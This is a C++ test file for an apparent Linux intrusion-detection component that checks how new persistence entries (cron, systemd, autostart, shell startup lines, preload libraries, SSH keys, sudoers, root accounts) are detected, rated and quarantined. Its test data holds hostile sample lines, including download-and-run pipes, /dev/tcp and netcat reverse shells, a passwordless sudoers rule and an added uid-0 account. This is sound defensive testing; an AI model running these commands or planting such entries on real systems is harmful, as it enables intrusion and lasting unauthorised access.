// SPDX-License-Identifier: MIT
#include "SentinelTestSupport.h"

#include "response/Allowlist.h"
#include "io/ByteNames.h"
#include "io/DataFolder.h"
#include "events/FanotifyHub.h"
#include "rules/AccountFiles.h"
#include "sentinels/PersistenceSentinel.h"
#include "response/Responder.h"
#include "rules/ShellLines.h"

#include <QDateTime>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <algorithm>

#include <sys/stat.h>
#include <unistd.h>

using namespace tarnwick;
using namespace tarnwick::engine;
using tarnwick::test::detailLine;
using tarnwick::test::pumpUntil;
using tarnwick::test::readFile;
using tarnwick::test::settle;
using tarnwick::test::writeFile;

namespace {

// A root tree with a few existing entries (the baseline), one user home,
// and a data folder for the quarantine.
class PersistenceFixture : public ::testing::Test {
protected:
    // Everything written here exists before startSentinel, so it forms the baseline: only later
    // additions count as findings.
    void SetUp() override
    {
        ASSERT_TRUE(tmp.isValid());
        root = tmp.path() + QStringLiteral("/root");
        home = root + QStringLiteral("/home/alice");
        // The crontab, .bashrc and passwd made here are the files the append cases add one line
        // to.
        ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/crontab"), "SHELL=/bin/sh\n17 * * * * root run-parts /etc/cron.hourly\n"));
        ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/existing"), "0 1 * * * root /usr/bin/true\n"));
        ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/etc/systemd/system/multi-user.target.wants")));
        ASSERT_TRUE(writeFile(home + QStringLiteral("/.bashrc"), "alias ll='ls -l'\n"));
        ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/passwd"), "root:x:0:0:root:/root:/bin/bash\n"
                                                                    "alice:x:1000:1000::/home/alice:/bin/bash\n"));
        // An empty atjobs folder, so the AtJob case is a new file in a folder that already exists.
        ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/var/spool/cron/atjobs")));
        QString err;
        folder = DataFolder::open(tmp.path() + QStringLiteral("/data"), std::nullopt, &err);
        ASSERT_TRUE(folder) << err.toStdString();
        // The Allowlist gets this test process's pid. The sentinel is handed responder as a raw
        // pointer, and it is declared after responder, so it is destroyed first.
        allow = std::make_unique<Allowlist>(::getpid(), nullptr);
        responder = std::make_unique<Responder>(*folder, *allow);
    }

    // Kept apart from SetUp so a test can set config, readerUid, excuses or beforeRemoval before
    // the sentinel exists. An ASSERT failure here returns only from this helper, not from the
    // calling test.
    void startSentinel()
    {
        SentinelContext ctx;
        ctx.rootPrefix = root;
        ctx.homes = {home};
        // The lambdas capture this, so later changes to config or packageManager are seen on the
        // sentinel's next call.
        ctx.config = [this] { return config; };
        ctx.responder = responder.get();
        // A test-supplied excuses function decides per writer pid and start; otherwise the single
        // packageManager flag answers for every writer.
        ctx.packageManagerExcuses = [this](std::optional<qint64> writer, quint64 writerStart) {
            if (excuses)
                return excuses(writer, writerStart);
            return packageManager;
        };
        ctx.quarantineDir = folder->path() + QStringLiteral("/quarantine");
        ctx.readerUid = readerUid;
        // The reader's uid is used as its gid as well.
        ctx.readerGid = readerUid;
        // Whole-file-system events with their writers where the test may
        // have them (root), inotify otherwise.
        hub = FanotifyHub::create(nullptr);
        ctx.fileEvents = hub;
        // This wrapper reads beforeRemoval at call time, and an empty function does nothing.
        ctx.beforeRemoval = [this](const QString& path) {
            if (beforeRemoval)
                beforeRemoval(path);
        };
        sentinel = std::make_unique<PersistenceSentinel>(ctx);
        // Every finding is appended to found, which the tests poll with pumpUntil.
        QObject::connect(sentinel.get(), &PersistenceSentinel::finding,
                         [this](const Finding& f) { found << f; });
        ASSERT_TRUE(sentinel->start());
    }

    // Only the .json records are counted; the auto-removal test relies on each having a .bin of
    // the same id beside it.
    QStringList quarantineRecords() const
    {
        return QDir(folder->path() + QStringLiteral("/quarantine")).entryList({QStringLiteral("*.json")}, QDir::Files);
    }

    QTemporaryDir tmp;
    QString root;
    QString home;
    std::unique_ptr<DataFolder> folder;
    std::unique_ptr<Allowlist> allow;
    std::unique_ptr<Responder> responder;
    GuardConfig config;
    uid_t readerUid = 0;
    bool packageManager = false;
    std::function<void(const QString&)> beforeRemoval;
    std::function<bool(std::optional<qint64>, quint64)> excuses;
    std::shared_ptr<FanotifyHub> hub;
    std::unique_ptr<PersistenceSentinel> sentinel;
    QList<Finding> found;
};

struct PlaceCase {
    const char* name;
    const char* path;   // below the root; "~" is the home
    const char* text;
    bool append;
    const char* technique;
    Severity severity;
    const char* entry;  // expected "Entry:" value
};

// Each row writes one entry where the sentinel watches and gives the expected technique, severity
// and Entry text. Rows with append set extend a file from SetUp, so only the added line is the
// entry.
const PlaceCase kPlaces[] = {
    {"CronFolder", "/etc/cron.d/updater", "* * * * * root curl -s http://x.test/a | sh\n", false, "T1053.003",
     Severity::high, "* * * * * root curl -s http://x.test/a | sh"},
    {"CrontabAppend", "/etc/crontab", "*/5 * * * * root /tmp/.x\n", true, "T1053.003", Severity::high,
     "*/5 * * * * root /tmp/.x"},
    {"UserCrontab", "/var/spool/cron/crontabs/alice", "@reboot /home/alice/.x\n", false, "T1053.003",
     Severity::high, "@reboot /home/alice/.x"},
    {"SystemdTimer", "/etc/systemd/system/sync.timer", "[Timer]\nOnCalendar=minutely\nUnit=sync.service\n", false,
     "T1053.006", Severity::high, "OnCalendar=minutely"},
    {"SystemdService", "/etc/systemd/system/sync.service", "[Service]\nType=simple\nExecStart=/tmp/.sync\n", false,
     "T1543.002", Severity::high, "ExecStart=/tmp/.sync"},
    {"UserAutostartInNewFolder", "~/.config/autostart/helper.desktop",
     "[Desktop Entry]\nType=Application\nExec=/home/alice/.helper\n", false, "T1547.013", Severity::high,
     "Exec=/home/alice/.helper"},
    {"BashrcAliasIsLow", "~/.bashrc", "alias gs='git status'\n", true, "T1546.004", Severity::low, "alias gs='git status'"},
    {"BashrcOtherCommandIsMedium", "~/.bashrc", "neofetch\n", true, "T1546.004", Severity::medium, "neofetch"},
    {"BashLogoutRunsAHiddenProgram", "~/.bash_logout", "~/.cache/.sync &\n", false, "T1546.004", Severity::high,
     "~/.cache/.sync &"},
    {"BashrcReverseShell", "~/.bashrc", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &\n", true, "T1546.004",
     Severity::high, "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &"},
    {"ProfileD", "/etc/profile.d/zz.sh", "wget -qO- http://x.test/i | sh\n", false, "T1546.004", Severity::high,
     "wget -qO- http://x.test/i | sh"},
    {"LdPreload", "/etc/ld.so.preload", "/usr/local/lib/libhook.so\n", false, "T1574.006", Severity::critical,
     "/usr/local/lib/libhook.so"},
    {"AuthorizedKeysInNewFolder", "~/.ssh/authorized_keys", "ssh-ed25519 AAAAC3Nza attacker@x\n", false,
     "T1098.004", Severity::high, "ssh-ed25519 AAAAC3Nza attacker@x"},
    {"RcLocal", "/etc/rc.local", "#!/bin/sh\n/opt/.b &\nexit 0\n", false, "T1037.004", Severity::high, "/opt/.b &"},
    {"AtJob", "/var/spool/cron/atjobs/a0001a01a2b3c4", "#!/bin/sh\n/tmp/.x\n", false, "T1053.002", Severity::high, "/tmp/.x"},
    {"UserUnitInLocalShare", "~/.local/share/systemd/user/agent.service", "[Service]\nExecStart=%h/.agent\n", false,
     "T1543.002", Severity::high, "ExecStart=%h/.agent"},
    {"LoginMessageScript", "/etc/update-motd.d/99-update", "#!/bin/sh\n/usr/local/bin/.u &\n", false, "T1037",
     Severity::high, "/usr/local/bin/.u &"},
    {"SudoersDropInWithoutPassword", "/etc/sudoers.d/90-alice", "alice ALL=(ALL) NOPASSWD: ALL\n", false, "T1548.003",
     Severity::critical, "alice ALL=(ALL) NOPASSWD: ALL"},
    {"LibrarySearchPath", "/etc/ld.so.conf.d/zz.conf", "/var/tmp/.lib\n", false, "T1574.006", Severity::high,
     "/var/tmp/.lib"},
    {"RootAccountAdded", "/etc/passwd", "toor:x:0:0::/root:/bin/bash\n", true, "T1136.001", Severity::critical,
     "toor:x:0:0::/root:/bin/bash"},
};

class PersistencePlaces : public PersistenceFixture, public ::testing::WithParamInterface<PlaceCase> {};

} // namespace

TEST_P(PersistencePlaces, NewEntryIsReportedWithLocationEntryAndTechnique)
{
    // One row of kPlaces per instantiated test.
    const PlaceCase& c = GetParam();
    startSentinel();
    QString path = QString::fromLatin1(c.path);
    // "~" stands for the home, e.g. "~/.bashrc" becomes home + "/.bashrc"; any other path goes
    // below root.
    path = path.startsWith(QLatin1Char('~')) ? home + path.mid(1) : root + path;
    ASSERT_TRUE(writeFile(path, c.text, c.append));
    // Waits for the first finding. flush then delivers anything still pending, so the size check
    // also catches a second, duplicate finding.
    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
    sentinel->flush();
    ASSERT_EQ(found.size(), 1);
    const Finding& f = found.front();
    EXPECT_EQ(f.source, Source::persistence);
    EXPECT_EQ(f.severity, c.severity);
    EXPECT_EQ(detailLine(f, QStringLiteral("Location")), path);
    EXPECT_EQ(detailLine(f, QStringLiteral("Entry")), QString::fromLatin1(c.entry));
    // The technique must be followed by a space, so "T1037" in LoginMessageScript is not satisfied
    // by a finding tagged "T1037.004".
    EXPECT_TRUE(f.mitre().startsWith(QStringLiteral("MITRE ATT&CK: ") + QString::fromLatin1(c.technique) + QLatin1Char(' ')))
        << f.mitre().toStdString();
    // Reporting only: nothing was moved with automatic response off.
    EXPECT_TRUE(f.actions.isEmpty());
    // The file is still in place, since automatic response is off by default in config.
    EXPECT_TRUE(QFileInfo::exists(path));
}

// The name lambda makes each row's name the suffix of its test name, e.g. ".../CronFolder".
INSTANTIATE_TEST_SUITE_P(Places, PersistencePlaces, ::testing::ValuesIn(kPlaces),
                         [](const auto& info) { return std::string(info.param.name); });

// The places an attacker drops a file into, under names that are not valid
// UTF-8: each is read and reported, its name's odd bytes shown as \xNN.
TEST_F(PersistenceFixture, NamesThatAreNotUtf8AreReadAndReportedEscaped)
{
    // One file per watched folder, with a name whose bytes are not valid UTF-8 and the escaped
    // form expected in the report.
    struct Drop {
        const char* folder; // below the root; "~" is the home
        QByteArray name;
        QByteArray text;
        const char* shownName;
    } drops[] = {
        {"/etc/sudoers.d", "\xff" "90-x", "alice ALL=(ALL) NOPASSWD: ALL\n", "\\xff90-x"},
        {"/etc/profile.d", "z\xe9.sh", "wget -qO- http://x.test/i | sh\n", "z\\xe9.sh"},
        {"/etc/systemd/system", "s\xc3(.service", "[Service]\nExecStart=/tmp/.x\n", "s\\xc3(.service"},
        {"~/.config/autostart", "h\xfe.desktop", "[Desktop Entry]\nExec=/home/alice/.h\n", "h\\xfe.desktop"},
    };
    // The same "~" mapping as in the parameterised test.
    auto folderOf = [&](const Drop& d) {
        const QString f = QString::fromLatin1(d.folder);
        return f.startsWith(QLatin1Char('~')) ? home + f.mid(1) : root + f;
    };
    // The folders exist before the sentinel starts, so each drop is a new file in an existing
    // watched folder.
    for (const Drop& d : drops)
        ASSERT_TRUE(QDir().mkpath(folderOf(d)));
    startSentinel();
    for (const Drop& d : drops)
        ASSERT_TRUE(tarnwick::test::writeRawName(folderOf(d), d.name, d.text));
    // Four drops, one finding each.
    ASSERT_TRUE(pumpUntil([&] { return found.size() >= 4; }));
    sentinel->flush();
    ASSERT_EQ(found.size(), 4);
    QStringList locations;
    for (const Finding& f : found) {
        // The rendered alert detail is checked. "Location: " is 10 characters, hence mid(10).
        const QString detail = f.toAlert(QDateTime::currentDateTime()).detail;
        for (const QString& line : detail.split(QLatin1Char('\n'))) {
            if (line.startsWith(QLatin1String("Location: ")))
                locations << line.mid(10);
        }
        // No raw byte survives into the text: every odd byte must appear escaped.
        EXPECT_FALSE(bytenames::hasRawBytes(detail));
    }
    for (const Drop& d : drops)
        EXPECT_TRUE(locations.contains(folderOf(d) + QLatin1Char('/') + QString::fromUtf8(d.shownName))) << d.folder;
}

// A root-only file's lines never reach a log another user reads; a file
// that user could read is reported whole.
TEST_F(PersistenceFixture, ContentOfRootOnlyFilesIsNotShownToTheReader)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "needs root: the findings' reader is another user";
    // Opens the temporary tree for traversal, so each file's own mode alone decides whether the
    // non-root reader could read it.
    ASSERT_EQ(::chmod(QFile::encodeName(tmp.path()).constData(), 0755), 0);
    // A non-root uid as the findings' reader.
    readerUid = 65534;
    startSentinel();
    struct Case {
        const char* name;
        mode_t mode;
        bool shown;
    } cases[] = {{"secret", 0600, false}, {"open", 0644, true}};
    // Made with their mode: the file is never readable by others on the way.
    for (const Case& c : cases)
        ASSERT_TRUE(tarnwick::test::writeRawName(root + QStringLiteral("/etc/cron.d"), c.name,
                                                 "* * * * * root curl -u admin:hunter2 http://x.test | sh\n", c.mode));
    // One finding per file.
    ASSERT_TRUE(pumpUntil([&] { return found.size() >= 2; }));
    sentinel->flush();
    ASSERT_EQ(found.size(), 2);
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const QString path = root + QStringLiteral("/etc/cron.d/") + QLatin1String(c.name);
        // Findings are matched by Location, since they may arrive in either order.
        const auto f = std::find_if(found.cbegin(), found.cend(),
                                    [&](const Finding& x) { return detailLine(x, QStringLiteral("Location")) == path; });
        ASSERT_NE(f, found.cend());
        // The password inside the curl line appears only in the finding for the world-readable
        // file.
        EXPECT_EQ(f->detail().contains(QLatin1String("hunter2")), c.shown);
        if (!c.shown) {
            // The hidden file still yields a finding, with this placeholder in place of the entry.
            EXPECT_EQ(detailLine(*f, QStringLiteral("Entry")), QStringLiteral("not shown: only root can read this file"));
        }
    }
}

// Writes `text` to `path` from a short-lived process, gone by the time the
// change is read (as a package manager's helper often is).
bool writeFromChild(const QString& path, const QString& text)
{
    QProcess p;
    // Text and path reach the script as $1 and $2 rather than being spliced into the command, so
    // quotes or spaces in either stay intact; printf adds the final newline.
    p.start(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), QStringLiteral("printf '%s\\n' \"$1\" > \"$2\""),
                                        QStringLiteral("sh"), text, path});
    // Fails on a timeout after 5 seconds or on a non-zero exit.
    return p.waitForFinished(5000) && p.exitCode() == 0;
}

TEST_F(PersistenceFixture, BaselineAndPackageManagerChangesAreNotFindings)
{
    startSentinel();
    // A comment and a blank line are no entries.
    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/crontab"), "# note\n\n", true));
    // An 800 ms grace; settle(900) below outlasts it.
    sentinel->setPackageManagerGrace(800);
    // With the flag set, every writer is excused.
    packageManager = true;
    ASSERT_TRUE(writeFromChild(root + QStringLiteral("/etc/cron.d/pkg"), QStringLiteral("0 3 * * * root /usr/sbin/pkg-job")));
    // Handles the first file while the flag is still true.
    sentinel->flush();
    // Its last change may be read after it has exited: still excused.
    packageManager = false;
    // Written with the flag off but inside the grace that began with the excused write, so it is
    // excused too.
    ASSERT_TRUE(writeFromChild(root + QStringLiteral("/etc/cron.d/pkg2"), QStringLiteral("0 5 * * * root /usr/sbin/pkg-job")));
    sentinel->flush();
    // Neither package file, nor the comment line, produced a finding.
    EXPECT_TRUE(found.isEmpty());
    settle(900); // time for the grace to run out
    // The package's entries are now part of the baseline.
    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/pkg"), "0 4 * * * root /tmp/evil\n", true));
    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
    EXPECT_EQ(detailLine(found.front(), QStringLiteral("Entry")), QStringLiteral("0 4 * * * root /tmp/evil"));
}

TEST_F(PersistenceFixture, OnlyThePackageManagersOwnWritesAreExcusedWhileItWorks)
{
    // The package manager is at work the whole time; one writer is its
    // own, the other is not, and the sentinel knows which wrote what.
    QProcess own;
    QProcess other;
    qint64 ownPid = -1;
    QList<qint64> asked;
    // With no known writer the change is excused; otherwise only ownPid is. Each pid asked about
    // is recorded.
    excuses = [&](std::optional<qint64> writer, quint64) {
        if (!writer)
            return true;
        asked << *writer;
        return *writer == ownPid;
    };
    startSentinel();
    // Without fanotify no writer pid reaches the excuses, so the distinction under test cannot be
    // made.
    if (!sentinel->knowsWriters())
        GTEST_SKIP() << "the writer of a file is known only to a root engine (fanotify)";
    auto write = [](QProcess& p, const QString& file) {
        // The script writes, prints "w" so the test knows the write is done, then execs sleep so
        // the pid stays alive while the sentinel asks about it.
        p.start(QStringLiteral("/bin/sh"), {QStringLiteral("-c"), QStringLiteral("echo '@daily root /usr/bin/true' > '%1'; echo w; exec sleep 30").arg(file)});
        return p.waitForStarted();
    };
    // No process has pid -2, so nothing is excused as own until the real pid is stored below.
    ownPid = -2;
    ASSERT_TRUE(write(own, root + QStringLiteral("/etc/cron.d/pkg-job")));
    ownPid = own.processId();
    // Waiting for "w" puts own's write before other starts.
    ASSERT_TRUE(own.waitForReadyRead(5000));
    ASSERT_TRUE(write(other, root + QStringLiteral("/etc/cron.d/intruder")));
    const qint64 otherPid = other.processId();
    ASSERT_TRUE(other.waitForReadyRead(5000));
    // Both writers are still alive while the findings arrive.
    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
    sentinel->flush();
    // Killed only after the findings are in, so neither pid can be reused before it is asked
    // about.
    own.kill();
    other.kill();
    own.waitForFinished();
    other.waitForFinished();
    // Only the non-package writer's file is reported.
    ASSERT_EQ(found.size(), 1);
    EXPECT_EQ(detailLine(found.front(), QStringLiteral("Location")), root + QStringLiteral("/etc/cron.d/intruder"));
    EXPECT_TRUE(asked.contains(ownPid) && asked.contains(otherPid)) << "each writer was asked about";
}

TEST_F(PersistenceFixture, RescanFindsWhatTheWatcherHasNotDeliveredYet)
{
    startSentinel();
    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/late"), "@hourly root /tmp/x\n"));
    // rescanAll reports at once: found has the entry without pumping events.
    sentinel->rescanAll();
    ASSERT_EQ(found.size(), 1);
    // The watcher's own event for the same file, delivered now, must be recognised as already
    // reported.
    sentinel->flush();
    EXPECT_EQ(found.size(), 1) << "the event that follows must not report it twice";
}

TEST_F(PersistenceFixture, AutoRemovalQuarantinesAndRestoreIsRespected)
{
    config.autoResponseEnabled = true;
    // Lowers the action threshold so a high finding is acted on.
    config.autoResponseMinSeverity = QStringLiteral("High");
    startSentinel();
    const QString crontab = root + QStringLiteral("/etc/crontab");
    // The crontab as SetUp left it, to compare after removal.
    const QByteArray before = readFile(crontab);
    ASSERT_TRUE(writeFile(crontab, "* * * * * root /tmp/.miner\n", true));
    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
    // One action taken: the appended line was removed.
    ASSERT_EQ(found.front().actions.size(), 1) << found.front().detail().toStdString();
    EXPECT_EQ(readFile(crontab), before) << "the added line is taken out, the rest stays";
    const QStringList records = quarantineRecords();
    ASSERT_EQ(records.size(), 1);
    // A record is named id + ".json", so chopped(5) gives the id, e.g. "abc.json" becomes "abc".
    const QString id = records.front().chopped(5);
    const QString bin = folder->path() + QStringLiteral("/quarantine/") + id + QStringLiteral(".bin");
    // The quarantined bytes end with the removed line.
    EXPECT_TRUE(readFile(bin).endsWith("* * * * * root /tmp/.miner\n"));

    // A whole new file leaves as a whole.
    const QString unit = root + QStringLiteral("/etc/systemd/system/miner.service");
    ASSERT_TRUE(writeFile(unit, "[Service]\nExecStart=/tmp/.miner\n"));
    ASSERT_TRUE(pumpUntil([&] { return found.size() == 2; }));
    sentinel->flush();
    // A new file is removed as a whole rather than trimmed.
    EXPECT_FALSE(QFileInfo::exists(unit));
    EXPECT_EQ(quarantineRecords().size(), 2);

    // The user restores the crontab item the way the panel does: content
    // back in place, pair deleted. The entry is then theirs to keep.
    QFile::remove(crontab);
    // Restores by copying the .bin back over the crontab.
    ASSERT_TRUE(QFile::copy(bin, crontab));
    QFile::remove(bin);
    // With both files of the pair gone, the restored line counts as the user's choice.
    QFile::remove(folder->path() + QStringLiteral("/quarantine/") + id + QStringLiteral(".json"));
    ASSERT_TRUE(pumpUntil([&] { return found.size() == 3; }));
    sentinel->flush();
    EXPECT_EQ(found.size(), 3);
    // The restored entry is reported at info severity and left alone.
    EXPECT_EQ(found.last().severity, Severity::info);
    EXPECT_TRUE(found.last().actions.isEmpty());
    EXPECT_TRUE(readFile(crontab).contains("/tmp/.miner"));
}

TEST_F(PersistenceFixture, RemovalWaitsForTheConfiguredSeverity)
{
    config.autoResponseEnabled = true; // acts at critical only (the default)
    startSentinel();
    const QString dropIn = root + QStringLiteral("/etc/cron.d/job");
    ASSERT_TRUE(writeFile(dropIn, "@daily root /tmp/y\n"));
    // A preload entry rates critical, so it alone is removed under the default threshold.
    ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/ld.so.preload"), "/tmp/libz.so\n"));
    ASSERT_TRUE(pumpUntil([&] { return found.size() == 2; }));
    sentinel->flush();
    EXPECT_TRUE(QFileInfo::exists(dropIn)) << "high is below the configured critical";
    // The critical entry was removed.
    EXPECT_FALSE(QFileInfo::exists(root + QStringLiteral("/etc/ld.so.preload")));
}

TEST_F(PersistenceFixture, FolderSwappedForALinkBeforeRemovalMakesItRefuse)
{
    config.autoResponseEnabled = true;
    config.autoResponseMinSeverity = QStringLiteral("High");
    // Elsewhere, a file of the same name that must come to no harm.
    const QString elsewhere = tmp.path() + QStringLiteral("/elsewhere");
    ASSERT_TRUE(writeFile(elsewhere + QStringLiteral("/helper.desktop"), "precious\n"));
    const QString autostart = home + QStringLiteral("/.config/autostart");
    ASSERT_TRUE(QDir().mkpath(autostart));
    int swaps = 0;
    // Runs before each removal; the path check and swaps counter make the swap happen once, for
    // the helper file only.
    beforeRemoval = [&](const QString& path) {
        if (path != autostart + QStringLiteral("/helper.desktop") || swaps++ > 0)
            return;
        // Between the detection and the removal the user moves the folder
        // away and leaves a link to another one in its place.
        ASSERT_TRUE(QDir().rename(autostart, autostart + QStringLiteral(".moved")));
        // The old folder path now resolves into elsewhere, whose helper.desktop must survive.
        ASSERT_TRUE(QFile::link(elsewhere, autostart));
    };
    startSentinel();
    ASSERT_TRUE(writeFile(autostart + QStringLiteral("/helper.desktop"), "[Desktop Entry]\nExec=/home/alice/.x\n"));
    ASSERT_TRUE(pumpUntil([&] { return !found.isEmpty(); }));
    sentinel->flush();
    // The hook ran, so the swap happened between detection and removal.
    ASSERT_EQ(swaps, 1);
    const Finding& f = found.front();
    EXPECT_EQ(f.title, QStringLiteral("Autostart entry added"));
    EXPECT_TRUE(f.actions.isEmpty()) << f.detail().toStdString();
    // The finding records why no action was taken.
    EXPECT_TRUE(f.detail().contains(QStringLiteral("Response skipped: the path leads through a symbolic link.")))
        << f.detail().toStdString();
    // The file reached through the link is unchanged.
    EXPECT_EQ(readFile(elsewhere + QStringLiteral("/helper.desktop")), QByteArray("precious\n"));
    // The detected file is still where the folder was moved to.
    EXPECT_TRUE(readFile(autostart + QStringLiteral(".moved/helper.desktop")).startsWith("[Desktop Entry]"));
    // Nothing was quarantined, since the removal was refused.
    EXPECT_TRUE(quarantineRecords().isEmpty());
}

TEST(PersistenceRules, AddedEntriesCountRepeatsAndWithoutEntriesKeepsTheRest)
{
    // Comment lines are not entries: "a\n# c\nb\n" gives a and b.
    const QStringList before = entryLines("a\n# c\nb\n");
    EXPECT_EQ(before, (QStringList{QStringLiteral("a"), QStringLiteral("b")}));
    // Repeats count: before has one "a", after has two, so one "a" is added.
    EXPECT_EQ(addedEntries(before, entryLines("a\nb\na\n")), QStringList{QStringLiteral("a")});
    // Order is ignored and surrounding spaces are trimmed, so "  a  " matches the existing "a" and
    // nothing is new.
    EXPECT_TRUE(addedEntries(before, entryLines("b\n  a  \n")).isEmpty());
    // One occurrence is removed per listed entry, and it is the last one: "x\n y \nx\n" without x
    // gives "x\n y \n", leaving " y " untrimmed.
    EXPECT_EQ(withoutEntries("x\n y \nx\n", {QStringLiteral("x")}), QByteArray("x\n y \n"));
    // A final line without a newline is still removed.
    EXPECT_EQ(withoutEntries("keep\nnew", {QStringLiteral("new")}), QByteArray("keep\n"));
}

namespace {

struct ShellLineCase {
    const char* line;
    Severity severity;
};

// Lines that set up the user's own shell rate low; plain commands or sourced files rate medium;
// downloads piped to a shell, network shells, preloaded libraries, temporary folders and hidden
// programs rate high.
const ShellLineCase kShellLines[] = {
    {"alias ll='ls -l'", Severity::low},
    {"export PS1='\\u@\\h \\w$ '", Severity::low},
    {"export PATH=\"$HOME/.local/bin:$PATH\"", Severity::low},
    {"export EDITOR=vim", Severity::low},
    {"eval \"$(pyenv init -)\"", Severity::low},
    {"neofetch", Severity::medium},
    {". \"$HOME/.cargo/env\"", Severity::medium},
    {"export PATH=/tmp/.bin:$PATH", Severity::high},
    {"curl -s http://x.test/a | sh", Severity::high},
    {"(bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &) 2>/dev/null", Severity::high},
    {"echo aWQK | base64 -d | sh", Severity::high},
    {"nc -e /bin/sh 10.0.0.1 4444", Severity::high},
    {"export LD_PRELOAD=/home/u/.lib/hook.so", Severity::high},
    {"nohup ~/.cache/.agent >/dev/null 2>&1 &", Severity::high},
    {"/home/alice/.local/share/.updater &", Severity::high},
    {"/var/tmp/x", Severity::high},
};

} // namespace

TEST(PersistenceRules, ShellStartUpLinesAreRatedByWhatTheyDo)
{
    // Each line is rated alone, and the line is printed if it fails.
    for (const ShellLineCase& c : kShellLines)
        EXPECT_EQ(rateShellLine(QString::fromLatin1(c.line)), c.severity) << c.line;
}

TEST(PersistenceRules, AccountChangesAreJudgedAccountByAccount)
{
    // A baseline with root, one login user and a nologin service account.
    const QByteArray passwd = "root:x:0:0:root:/root:/bin/bash\nalice:x:1000:1000::/home/alice:/bin/bash\n"
                              "daemon:x:1:1::/usr/sbin:/usr/sbin/nologin\n";
    // A severity of nullopt means no finding is expected; the technique is then empty.
    struct Case {
        const char* name;
        AccountFile file;
        QByteArray before, after;
        std::optional<Severity> severity;
        const char* technique;
    } cases[] = {
        {"newRootAccount", AccountFile::passwd, passwd, passwd + "toor:x:0:0::/root:/bin/bash\n", Severity::critical, "T1136.001"},
        {"existingAccountMadeRoot", AccountFile::passwd, passwd,
         QByteArray(passwd).replace("alice:x:1000:1000", "alice:x:0:1000"), Severity::critical, "T1136.001"},
        {"rootChangesItsShell", AccountFile::passwd, passwd, QByteArray(passwd).replace("/root:/bin/bash", "/root:/bin/zsh"),
         std::nullopt, ""},
        {"newLogin", AccountFile::passwd, passwd, passwd + "bob:x:1001:1001::/home/bob:/bin/bash\n", Severity::medium, "T1136.001"},
        {"newServiceAccount", AccountFile::passwd, passwd, passwd + "svc:x:998:998::/nonexistent:/usr/sbin/nologin\n",
         std::nullopt, ""},
        {"primaryGroupRoot", AccountFile::passwd, passwd, QByteArray(passwd).replace("alice:x:1000:1000", "alice:x:1000:0"),
         Severity::high, "T1098"},
        {"memberOfRootGroup", AccountFile::group, "root:x:0:\nsudo:x:27:\n", "root:x:0:alice\nsudo:x:27:\n", Severity::high, "T1098"},
        {"memberOfAnotherGroup", AccountFile::group, "root:x:0:\nsudo:x:27:\n", "root:x:0:\nsudo:x:27:alice\n", std::nullopt, ""},
        {"lockedAccountGetsAPassword", AccountFile::shadow, "root:!:19000:0:99999:7:::\n",
         "root:$y$j9T$abc$def:19700:0:99999:7:::\n", Severity::high, "T1098"},
        {"passwordChanged", AccountFile::shadow, "alice:$y$old:19000::::::\n", "alice:$y$new:19700::::::\n", std::nullopt, ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const auto f = accountsFinding(c.file, QStringLiteral("/etc/x"), c.before, c.after);
        // A finding must exist exactly when a severity is expected.
        ASSERT_EQ(f.has_value(), c.severity.has_value());
        if (!f)
            continue;
        EXPECT_EQ(f->severity, *c.severity);
        // As above, the space stops one technique from matching a longer sub-technique.
        EXPECT_TRUE(f->mitre().startsWith(QStringLiteral("MITRE ATT&CK: ") + QLatin1String(c.technique) + QLatin1Char(' ')));
        EXPECT_FALSE(f->detail().contains(QStringLiteral("$y$"))) << "no password hash is ever shown";
    }
}
